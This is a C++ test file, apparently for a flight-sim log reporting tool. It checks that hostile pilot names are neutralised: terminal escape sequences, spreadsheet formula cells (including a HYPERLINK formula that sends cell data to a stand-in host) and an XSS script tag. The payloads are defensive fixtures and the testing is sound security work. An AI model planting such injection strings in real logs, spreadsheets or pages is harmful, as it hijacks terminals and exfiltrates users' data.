// Names from the log are the server's players' to choose, and reach a terminal, a spreadsheet
// and a browser: on a terminal their control characters are shown, not obeyed; csv for a
// spreadsheet keeps a name that starts like a formula a text; the logbook page runs its own
// script and no other.
#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <poll.h>
#include <pty.h>
#include <termios.h>
#include <unistd.h>

#include <string>
#include <vector>

#include "Process.h"
#include "TestSupport.h"
#include "report/LogbookPage.h"
#include "report/ReportWriters.h"

namespace sortiebook::testing {
namespace {

// Two pilots whose names are terminal commands: one moves the cursor up and erases the row,
// the other renames the window and ends in U+0081, a C1 control (byte 81 in code page 1252).
// The mission's name holds a lone carriage return.
const std::string kHostileLog =
    "[d] Mission: net/dogfight/a\rb.mis is Playing\n"
    "[1:00:00] \x1B[1A\x1B[2KEvil:Yak-3(0) seat occupied by \x1B[1A\x1B[2KEvil at 1 2\n"
    "[1:00:05] \x1B[1A\x1B[2KEvil:Yak-3 landed at 1 2\n"
    "[1:00:06] \x1B]0;pwned\x07\x81:La-5(0) seat occupied by \x1B]0;pwned\x07\x81 at 1 2\n"
    "[1:00:09] \x1B]0;pwned\x07\x81:La-5 landed at 1 2\n"
    "[1:00:10] \x1B[1A\x1B[2KEvil left\n"
    "[1:00:11] \x1B]0;pwned\x07\x81 left\n";
const std::string kEvil = "\x1B[1A\x1B[2KEvil";
const std::string kPwned = "\x1B]0;pwned\x07\xC2\x81";

// Which of the program's standard outputs are the terminal; the other goes nowhere.
enum class OnTerminal { Both, ErrorOnly };

// Runs the program with the terminal of a pseudo-terminal, in raw mode so that the bytes the
// program writes arrive as they are, and returns them.
std::string RunOnTerminal(const std::vector<std::string>& args, OnTerminal which) {
    struct termios raw {};
    cfmakeraw(&raw);
    int master = -1;
    const pid_t pid = forkpty(&master, nullptr, &raw, nullptr);
    if (pid < 0) {
        ADD_FAILURE() << "no pseudo-terminal";
        return {};
    }
    if (pid == 0) {
        if (which == OnTerminal::ErrorOnly) {
            const int null = open("/dev/null", O_WRONLY);
            dup2(null, STDOUT_FILENO);
        }
        std::vector<char*> argv = {const_cast<char*>(SORTIEBOOK_CLI)};
        for (const std::string& arg : args) argv.push_back(const_cast<char*>(arg.c_str()));
        argv.push_back(nullptr);
        execv(SORTIEBOOK_CLI, argv.data());
        _exit(127);
    }
    std::string shown;
    char buffer[4096];
    for (;;) {
        struct pollfd ready = {master, POLLIN, 0};
        if (poll(&ready, 1, 60000) <= 0) break;
        const ssize_t got = read(master, buffer, sizeof buffer);
        // Once the program has ended, reading the master fails (EIO) or gives nothing.
        if (got <= 0) break;
        shown.append(buffer, static_cast<std::size_t>(got));
    }
    close(master);
    int status = 0;
    waitpid(pid, &status, 0);
    EXPECT_TRUE(WIFEXITED(status));
    return shown;
}

// Runs the program with standard output into a pipe, and returns what came through it.
std::string RunIntoPipe(const std::vector<std::string>& args, const std::filesystem::path& dir) {
    int ends[2];
    if (pipe(ends) != 0) {
        ADD_FAILURE() << "no pipe";
        return {};
    }
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_adddup2(&actions, ends[1], STDOUT_FILENO);
    posix_spawn_file_actions_addclose(&actions, ends[0]);
    posix_spawn_file_actions_addopen(&actions, STDERR_FILENO, (dir / "stderr").c_str(),
                                     O_WRONLY | O_CREAT | O_TRUNC, 0644);
    std::vector<char*> argv = {const_cast<char*>(SORTIEBOOK_CLI)};
    for (const std::string& arg : args) argv.push_back(const_cast<char*>(arg.c_str()));
    argv.push_back(nullptr);
    pid_t pid = 0;
    const int spawned = posix_spawn(&pid, SORTIEBOOK_CLI, &actions, nullptr, argv.data(), environ);
    posix_spawn_file_actions_destroy(&actions);
    close(ends[1]);
    std::string bytes;
    char buffer[4096];
    for (ssize_t got; spawned == 0 && (got = read(ends[0], buffer, sizeof buffer)) > 0;) {
        bytes.append(buffer, static_cast<std::size_t>(got));
    }
    close(ends[0]);
    if (spawned != 0) {
        ADD_FAILURE() << "cannot start " << SORTIEBOOK_CLI;
        return {};
    }
    int status = 0;
    waitpid(pid, &status, 0);
    EXPECT_EQ(WIFEXITED(status) ? WEXITSTATUS(status) : -1, 0);
    return bytes;
}

TEST(Terminal, ControlCharactersFromTheLogAreShownNotObeyed) {
    TempDir dir;
    const std::string log = dir.Write("hostile.lst", kHostileLog).string();
    struct Case {
        std::vector<std::string> args;
        std::string exact;  // into a pipe and a file
        std::string shown;  // on a terminal
    };
    const std::string kJsonRest =
        ", \"missions\": 1, \"time_flown\": \"00:00:03\", \"seconds\": 3, \"first_date\": "
        "\"[d]\", \"last_date\": \"[d]\", \"aircraft\": [{\"aircraft\": \"La-5\", \"missions\": 1, "
        "\"time_flown\": \"00:00:03\", \"seconds\": 3}]}\n]\n";
    const Case cases[] = {
        {{"pilots", log}, kEvil + "\n" + kPwned + "\n", "?[1A?[2KEvil\n?]0;pwned??\n"},
        // A tab the program writes stays; the lone CR of the mission's name does not.
        {{"report", log, "--all-pilots", "--columns", "mission,aircraft", "--tabs"},
         kEvil + "\t/dogfight/a\rb\tYak-3\t\n" + kPwned + "\t/dogfight/a\rb\tLa-5\t\n",
         "?[1A?[2KEvil\t/dogfight/a?b\tYak-3\t\n?]0;pwned??\t/dogfight/a?b\tLa-5\t\n"},
        // The csv's own CR LF line ends stay.
        {{"report", log, "--pilot", kPwned, "--format", "csv"},
         "date,mission,start,end,elapsed,aircraft,status\r\n"
         "[d],\"/dogfight/a\rb\",1:00:06,1:00:09,00:00:03,La-5,landed\r\n",
         "date,mission,start,end,elapsed,aircraft,status\r\n"
         "[d],\"/dogfight/a?b\",1:00:06,1:00:09,00:00:03,La-5,landed\r\n"},
        {{"summary", log, "--all-pilots", "--format", "csv"},
         "pilot,aircraft,missions,time_flown,seconds\r\n" + kEvil + ",,1,00:00:05,5\r\n" + kEvil +
             ",Yak-3,1,00:00:05,5\r\n" + kPwned + ",,1,00:00:03,3\r\n" + kPwned +
             ",La-5,1,00:00:03,3\r\n",
         "pilot,aircraft,missions,time_flown,seconds\r\n"
         "?[1A?[2KEvil,,1,00:00:05,5\r\n?[1A?[2KEvil,Yak-3,1,00:00:05,5\r\n"
         "?]0;pwned??,,1,00:00:03,3\r\n?]0;pwned??,La-5,1,00:00:03,3\r\n"},
        // Each control character takes the one column of its "?": the table stays aligned.
        {{"summary", log, "--pilot", kEvil},
         "Pilot:       " + kEvil +
             "\nMissions:    1\nTime flown:  00:00:05\n\nAircraft  Missions  Time flown\n"
             "Yak-3            1    00:00:05\n",
         "Pilot:       ?[1A?[2KEvil\nMissions:    1\nTime flown:  00:00:05\n\n"
         "Aircraft  Missions  Time flown\nYak-3            1    00:00:05\n"},
        // json writes C0 controls as escapes, U+0081 as it is.
        {{"summary", log, "--pilot", kPwned, "--format", "json"},
         "[\n  {\"pilot\": \"\\u001b]0;pwned\\u0007\xC2\x81\"" + kJsonRest,
         "[\n  {\"pilot\": \"\\u001b]0;pwned\\u0007?\"" + kJsonRest},
    };
    for (const Case& c : cases) {
        const std::string name = c.args[0] + " " + c.args.back();
        const std::string piped = RunIntoPipe(c.args, dir.path());
        EXPECT_EQ(piped, c.exact) << name;
        EXPECT_EQ(RunProgram(SORTIEBOOK_CLI, c.args, dir.path()).out, c.exact) << name;
        EXPECT_EQ(RunOnTerminal(c.args, OnTerminal::Both), c.shown) << name;
    }
}

TEST(Terminal, MessagesOnStandardErrorShowNamesTheSameWay) {
    TempDir dir;
    const std::string log = dir.Write("hostile.lst", kHostileLog).string();
    struct Case {
        std::vector<std::string> args;
        std::string exact;
        std::string shown;
    };
    const std::string tail = "\nTry 'sortiebook-cli --help'.\n";
    const Case cases[] = {
        // The names the log holds, quoted in a message, and names typed, a line feed in one.
        {{"report", log, "--pilot", "\x1B[1a\x1B[2kevil"},
         "sortiebook-cli: no pilot '\x1B[1a\x1B[2kevil' takes a seat in the log; pilots "
         "differing only in case: '" +
             kEvil + "'\n",
         "sortiebook-cli: no pilot '?[1a?[2kevil' takes a seat in the log; pilots differing "
         "only in case: '?[1A?[2KEvil'\n"},
        {{"summary", log, "--pilot", "a\nb\rc\x7F"},
         "sortiebook-cli: no pilot 'a\nb\rc\x7F' takes a seat in the log\n",
         "sortiebook-cli: no pilot 'a?b?c?' takes a seat in the log\n"},
        // A usage error quotes the command line.
        {{"report", log, "--pilot", "x", "--frob\x1B]2;t\x07"},
         "sortiebook-cli: unknown option '--frob\x1B]2;t\x07'" + tail,
         "sortiebook-cli: unknown option '--frob?]2;t?'" + tail},
        {{"report", log, "--pilot", "U+009B \xC2\x9B"},
         "sortiebook-cli: no pilot 'U+009B \xC2\x9B' takes a seat in the log; code page 1252 "
         "cannot hold the name\n",
         "sortiebook-cli: no pilot 'U+009B ?' takes a seat in the log; code page 1252 cannot "
         "hold the name\n"},
    };
    for (const Case& c : cases) {
        const ProgramRun run = RunProgram(SORTIEBOOK_CLI, c.args, dir.path());
        EXPECT_EQ(run.err, c.exact) << c.args.back();
        EXPECT_EQ(RunOnTerminal(c.args, OnTerminal::ErrorOnly), c.shown) << c.args.back();
    }
}

// The cells of a spreadsheet's formulas, and a few that only look like one.
TEST(SpreadsheetCsv, CellsThatStartAFormulaAreWrittenAsText) {
    struct Case {
        std::string cell;
        std::string exact;
        std::string forSpreadsheets;
    };
    const Case cases[] = {
        {"=WLF=Rannoch", "=WLF=Rannoch", "\"'=WLF=Rannoch\""},
        {"+1 Kite", "+1 Kite", "\"'+1 Kite\""},
        {"-Vasska-", "-Vasska-", "\"'-Vasska-\""},
        {"@SUM(A1)", "@SUM(A1)", "\"'@SUM(A1)\""},
        {"\tTab", "\tTab", "\"'\tTab\""},
        {"\rCR", "\"\rCR\"", "\"'\rCR\""},
        {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"hi\")",
         "\"=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"hi\"\")\"",
         "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"hi\"\")\""},
        {"=J\xC3\xA9r\xC3\xB4me, long name", "\"=J\xC3\xA9r\xC3\xB4me, long name\"",
         "\"'=J\xC3\xA9r\xC3\xB4me, long name\""},
        // Only the first character counts.
        {"Sq=1-2+3@", "Sq=1-2+3@", "Sq=1-2+3@"},
        {" =x", " =x", " =x"},
        {"'quoted", "'quoted", "'quoted"},
        {"", "", ""},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(CsvField(c.cell), c.exact) << c.cell;
        EXPECT_EQ(CsvField(c.cell, CsvCells::ForSpreadsheets), c.forSpreadsheets) << c.cell;
        std::string wide;
        AppendCsvField(W(c.cell), wide);
        EXPECT_EQ(wide, c.exact) << c.cell;
        wide.clear();
        AppendCsvField(W(c.cell), wide, CsvCells::ForSpreadsheets);
        EXPECT_EQ(wide, c.forSpreadsheets) << c.cell;
    }
}

TEST(SpreadsheetCsv, EveryCsvOutputTakesTheOption) {
    TempDir dir;
    // Names, a mission, an aircraft and an outcome that a spreadsheet would read as formulas.
    const std::string log = dir.Write("clans.lst",
                                      "[d] Mission: =cmd/x.mis is Playing\n"
                                      "[1:00:00] =WLF=Rannoch:-Yak(0) seat occupied by "
                                      "=WLF=Rannoch at 1 2\n"
                                      "[1:00:05] =WLF=Rannoch:-Yak @home at 1 2\n"
                                      "[1:00:09] =WLF=Rannoch left\n")
                                .string();
    const std::vector<std::string> any = {"--missions", "any"};
    struct Case {
        std::vector<std::string> args;
        std::string exact;
        std::string forSpreadsheets;
    };
    const Case cases[] = {
        {{"report", log, "--pilot", "=WLF=Rannoch", "--format", "csv"},
         "date,mission,start,end,elapsed,aircraft,status\r\n"
         "[d],=cmd/x,1:00:00,1:00:05,00:00:05,-Yak,@home\r\n",
         "date,mission,start,end,elapsed,aircraft,status\r\n"
         "[d],\"'=cmd/x\",1:00:00,1:00:05,00:00:05,\"'-Yak\",\"'@home\"\r\n"},
        {{"report", log, "--all-pilots", "--format", "csv"},
         "pilot,date,mission,start,end,elapsed,aircraft,status\r\n"
         "=WLF=Rannoch,[d],=cmd/x,1:00:00,1:00:05,00:00:05,-Yak,@home\r\n",
         "pilot,date,mission,start,end,elapsed,aircraft,status\r\n"
         "\"'=WLF=Rannoch\",[d],\"'=cmd/x\",1:00:00,1:00:05,00:00:05,\"'-Yak\",\"'@home\"\r\n"},
        {{"summary", log, "--pilot", "=WLF=Rannoch", "--format", "csv"},
         "pilot,aircraft,missions,time_flown,seconds\r\n"
         "=WLF=Rannoch,,1,00:00:05,5\r\n=WLF=Rannoch,-Yak,1,00:00:05,5\r\n",
         "pilot,aircraft,missions,time_flown,seconds\r\n"
         "\"'=WLF=Rannoch\",,1,00:00:05,5\r\n\"'=WLF=Rannoch\",\"'-Yak\",1,00:00:05,5\r\n"},
        {{"summary", log, "--all-pilots", "--format", "csv"},
         "pilot,aircraft,missions,time_flown,seconds\r\n"
         "=WLF=Rannoch,,1,00:00:05,5\r\n=WLF=Rannoch,-Yak,1,00:00:05,5\r\n",
         "pilot,aircraft,missions,time_flown,seconds\r\n"
         "\"'=WLF=Rannoch\",,1,00:00:05,5\r\n\"'=WLF=Rannoch\",\"'-Yak\",1,00:00:05,5\r\n"},
    };
    for (const Case& c : cases) {
        std::vector<std::string> args = c.args;
        args.insert(args.end(), any.begin(), any.end());
        const std::string name = args[0] + " " + args[2];
        const ProgramRun exact = RunProgram(SORTIEBOOK_CLI, args, dir.path());
        EXPECT_EQ(exact.status, 0) << name;
        EXPECT_EQ(exact.out, c.exact) << name;
        args.push_back("--csv-for-spreadsheets");
        const ProgramRun forSpreadsheets = RunProgram(SORTIEBOOK_CLI, args, dir.path());
        EXPECT_EQ(forSpreadsheets.status, 0) << name;
        EXPECT_EQ(forSpreadsheets.err, "") << name;
        EXPECT_EQ(forSpreadsheets.out, c.forSpreadsheets) << name;
    }
    // A csv option with another format is a usage error.
    const ProgramRun text = RunProgram(
        SORTIEBOOK_CLI, {"report", log, "--pilot", "x", "--csv-for-spreadsheets"}, dir.path());
    EXPECT_EQ(text.status, 2);
    EXPECT_EQ(text.err,
              "sortiebook-cli: --csv-for-spreadsheets is an option of --format csv\n"
              "Try 'sortiebook-cli --help'.\n");
}

// The SHA-256 of the text in base64, as a Content-Security-Policy names a script.
std::string HashSource(std::string_view text) {
    unsigned char digest[EVP_MAX_MD_SIZE];
    unsigned int size = 0;
    EXPECT_EQ(EVP_Digest(text.data(), text.size(), digest, &size, EVP_sha256(), nullptr), 1);
    unsigned char base64[4 * EVP_MAX_MD_SIZE / 3 + 4];
    const int length = EVP_EncodeBlock(base64, digest, static_cast<int>(size));
    return "'sha256-" + std::string(reinterpret_cast<const char*>(base64), length) + "'";
}

TEST(PageScript, ThePolicyAllowsThePagesOwnScriptAndNoOther) {
    std::vector<PilotLogbook> pilots;
    pilots.emplace_back("<script>alert(1)</script>", false);
    std::string page;
    WriteServerPage(pilots, {"server.lst", ""},
                    [&](std::string_view bytes) { page.append(bytes); });
    const std::string policyStart = "<meta http-equiv=\"Content-Security-Policy\" content=\"";
    const std::size_t at = page.find(policyStart);
    ASSERT_NE(at, std::string::npos);
    const std::size_t from = at + policyStart.size();
    const std::string policy = page.substr(from, page.find('"', from) - from);

    // One script, whose text between its tags is what the policy's hash was taken of.
    const std::size_t open = page.find("<script>");
    ASSERT_NE(open, std::string::npos);
    const std::size_t close = page.find("</script>", open);
    ASSERT_EQ(page.find("<script", open + 1), std::string::npos);
    const std::string script = page.substr(open + 8, close - open - 8);
    EXPECT_NE(script.find("table.sortable"), std::string::npos);
    EXPECT_EQ(policy,
              "default-src 'none'; style-src 'unsafe-inline'; script-src " + HashSource(script));
    EXPECT_EQ(policy.find("'unsafe-inline'", policy.find("script-src")), std::string::npos);

    // The pilot's own page, which holds no script, has the same policy.
    std::string own;
    WritePilotPage(pilots[0], {"server.lst", ""}, [&](std::string_view b) { own.append(b); });
    EXPECT_NE(own.find(policyStart + policy + "\""), std::string::npos);
    EXPECT_EQ(own.find("<script>"), std::string::npos);
}

}  // namespace
}  // namespace sortiebook::testing
